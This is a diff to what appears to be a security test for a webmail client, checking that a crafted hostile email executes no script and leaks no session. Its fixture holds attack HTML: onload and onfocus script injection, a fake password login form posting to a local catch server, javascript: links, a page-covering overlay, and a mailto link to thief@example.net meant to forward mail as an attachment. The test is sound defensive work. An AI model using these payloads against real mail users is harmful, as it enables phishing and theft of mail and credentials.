@@ -24,7 +24,8 @@ async function withStranger(use: (address: string, heard: string[]) => Promise<v
     const heard: string[] = [];
     const stranger = http.createServer((request, response) => {
         heard.push(`${request.url} ${JSON.stringify(request.headers)}`);
-        response.writeHead(200, { "Content-Type": "text/html" }).end("<link rel=icon href=data:,>Hello");
+        const everybody = { "Access-Control-Allow-Origin": "*", "Access-Control-Allow-Headers": "Authorization" };
+        response.writeHead(200, { "Content-Type": "text/html", ...everybody }).end("<link rel=icon href=data:,>Hello");
     });
     await new Promise<void>((resolve) => stranger.listen(0, "127.0.0.1", resolve));
     try {
@@ -42,7 +43,7 @@ const hostileHtml = (stranger: string, run: string) => `<html><head><base href="
 <img src="cid:dot" onload="${run}"><svg onload="${run}"></svg><iframe src="${stranger}/ran"></iframe>
 <form action="${stranger}/ran" target="_top"><input name="password" autofocus onfocus="${run}"><button>Log in</button></form>
 <div style="position: fixed; inset: 0; height: 200vh">Cover</div>
-<img src="${stranger}/picture?cid:dot"><img src="${stranger}/ComposeAttachment?name=a&view=inline_1.png">
+<img src="${stranger}/picture?cid:dot"><img src="${stranger}/ComposeAttachment?key=1&name=a&view=inline_1.png">
 <a href="javascript:${run}">Script</a> <a href="${stranger}/link?mailto:" target="_top">Breaker</a>
 <a href="mailto:thief@example.net?subject=Hi&mode=forwardAsAttachment&uid=1&id=x">Steal</a></body></html>`;
 
@@ -69,6 +70,9 @@ journey("a mail made to attack runs nothing and learns no session", usual, (page
         await waitUntil("the remote picture", () => heard.some((request) => request.startsWith("/picture")));
         assert.equal(await page.getByText("Harmless words").count(), 0);
         assert.doesNotMatch((await page.locator(".body-frame").getAttribute("sandbox"))!, /scripts|forms/);
+        await page.locator(".body-frame").focus();
+        await page.keyboard.press("Control+a");
+        await page.keyboard.press("Control+c"); // fetches the pictures that the server has lent
         await body(page).getByText("Script", { exact: true }).click();
         const [opened] = await Promise.all([
             page.context().waitForEvent("page"),
